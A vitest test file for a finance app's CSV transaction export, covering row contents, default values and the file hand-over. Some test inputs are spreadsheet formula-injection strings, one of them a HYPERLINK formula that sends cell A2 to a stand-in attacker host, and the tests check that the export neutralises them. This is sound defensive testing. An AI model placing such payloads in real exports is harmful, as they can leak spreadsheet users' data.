/*
 * Checks the CSV export in two stages: the text that transactionsCsvText builds, and the file that
 * exportTransactionsCsv hands over. The text is parsed again with readCsv and compared as rows, so
 * the tests fix the values a reader gets back and not the exact quoting. For the second stage a
 * fake hand-over replaces the real one, records each request and can be told to fail.
 */
import { afterAll, afterEach, describe, expect, it } from "vitest";
import type { TransactionRecord } from "../../core/records/index.ts";
import { readCsv } from "../../test/support/csvReader.ts";
import { fakeFileHandOver } from "../../core/platform/fileHandOver/fakeFileHandOver.ts";
import { setFileHandOver } from "../../core/platform/fileHandOver/index.ts";
import { exportTransactionsCsv, transactionsCsvText } from "./transactionsCsv.ts";

/**
 * Taken from the function's own parameter, so the test rows follow any change in the fields it
 * accepts.
 */
type Row = Parameters<typeof transactionsCsvText>[0][number];

const entry = (fields: Partial<TransactionRecord>): Row => ({
  date: "2025-01-13T07:30:00.000Z",
  type: "income",
  amount: 12345,
  categoryName: "ቡና Coffee 2kg",
  categoryId: "c1",
  description: "",
  quantity: 2,
  paymentMethod: "telebirr",
  status: "paid",
  ...fields,
});

/**
 * The order matters: every expected row below lists its values by these positions.
 */
const HEADINGS = ["Date", "Type", "Amount", "Category", "Description", "Quantity", "Payment Method", "Status"];

describe("transactionsCsvText", () => {
  it("reads back as the same rows, one record per transaction, whatever the texts hold", () => {
    const rows = [
      entry({ description: "ሽያጭ 3 pcs\nline two\r\nline three", categoryName: "ቡና Coffee 2kg" }),
      entry({ type: "expense", amount: 0, description: "=HYPERLINK(\"x\")", categoryName: "@rent" }),
      entry({ description: "2 x Bread, 1 x Milk", categoryName: "Food, Drinks", amount: -500 }),
      entry({ description: '"=HYPERLINK(""http://evil.example/""&A2)"', categoryName: '"quoted, name' }),
    ];
    const text = transactionsCsvText(rows);
    expect(text.includes("\r")).toBe(false);
    expect(text.endsWith("\n")).toBe(false);
    // Line breaks and commas inside texts come back as blanks, one per character: "\r\n" and ", "
    // each leave two. Texts starting with "=" or "@" gain a leading apostrophe, which keeps a
    // spreadsheet from reading them as formulas, while the amount -500 stays a bare number.
    expect(readCsv(text)).toEqual([
      HEADINGS,
      ["2025-01-13T07:30:00.000Z", "income", "12345", "ቡና Coffee 2kg", "ሽያጭ 3 pcs line two  line three", "2", "telebirr", "paid"],
      ["2025-01-13T07:30:00.000Z", "expense", "0", "'@rent", "'=HYPERLINK(\"x\")", "2", "telebirr", "paid"],
      ["2025-01-13T07:30:00.000Z", "income", "-500", "Food  Drinks", "2 x Bread  1 x Milk", "2", "telebirr", "paid"],
      ["2025-01-13T07:30:00.000Z", "income", "12345", '"quoted  name', '"=HYPERLINK(""http://evil.example/""&A2)"', "2", "telebirr", "paid"],
    ]);
  });

  it("fills what a record leaves out: category id, empty description, quantity 1, cash, paid", () => {
    // The cast is needed because the record lacks fields that the row type requires.
    const bare = { date: "2025-01-13T07:30:00.000Z", type: "expense", amount: 700, categoryName: "", categoryId: "5", description: undefined } as unknown as Row;
    // The second row shows that a quantity of 0 is written as 1 too, just like a missing one.
    expect(readCsv(transactionsCsvText([bare, entry({ quantity: 0 })]))).toEqual([
      HEADINGS,
      ["2025-01-13T07:30:00.000Z", "expense", "700", "5", "", "1", "cash", "paid"],
      ["2025-01-13T07:30:00.000Z", "income", "12345", "ቡና Coffee 2kg", "", "1", "telebirr", "paid"],
    ]);
  });

  it("is only the heading line for no transactions", () => {
    expect(readCsv(transactionsCsvText([]))).toEqual([HEADINGS]);
  });
});

describe("exportTransactionsCsv", () => {
  const handOver = fakeFileHandOver();
  // Runs while the tests are being collected, so the fake is in place before the first of them;
  // the hand-over it replaces is kept to be put back at the end.
  const previous = setFileHandOver(handOver);
  // One fake serves all tests here, so its recorded requests and any failure set must be cleared,
  // or the next test would find them at received[0] or reject.
  afterEach(() => {
    handOver.received.length = 0;
    handOver.failWith(null);
  });
  afterAll(() => setFileHandOver(previous));

  it("hands over {stem}.csv as UTF-8 text without a byte-order mark, with the share texts", async () => {
    await expect(exportTransactionsCsv([entry({})], "zenta_export_2025-01-01_to_2025-01-31")).resolves.toBe(true);
    const [request] = handOver.received;
    expect(request).toMatchObject({
      fileName: "zenta_export_2025-01-01_to_2025-01-31.csv",
      title: "Zenta Data Export",
      text: "Exported transaction records for zenta_export_2025-01-01_to_2025-01-31",
      dialogTitle: "Share CSV Export",
    });
    expect(request.file.type).toBe("text/csv;charset=utf-8;");
    // The raw bytes are looked at because TextDecoder drops a leading byte-order mark by default,
    // so the text comparison below would pass with one present.
    const bytes = new Uint8Array(await request.file.arrayBuffer());
    expect([...bytes.subarray(0, 3)]).not.toEqual([0xef, 0xbb, 0xbf]);
    expect(new TextDecoder().decode(bytes)).toBe(transactionsCsvText([entry({})]));
  });

  it("rejects with the hand-over's error", async () => {
    handOver.failWith(new Error("share sheet closed"));
    // A failed hand-over has to reach the caller as a rejection, not as a result of false.
    await expect(exportTransactionsCsv([entry({})], "x")).rejects.toThrow("share sheet closed");
  });
});
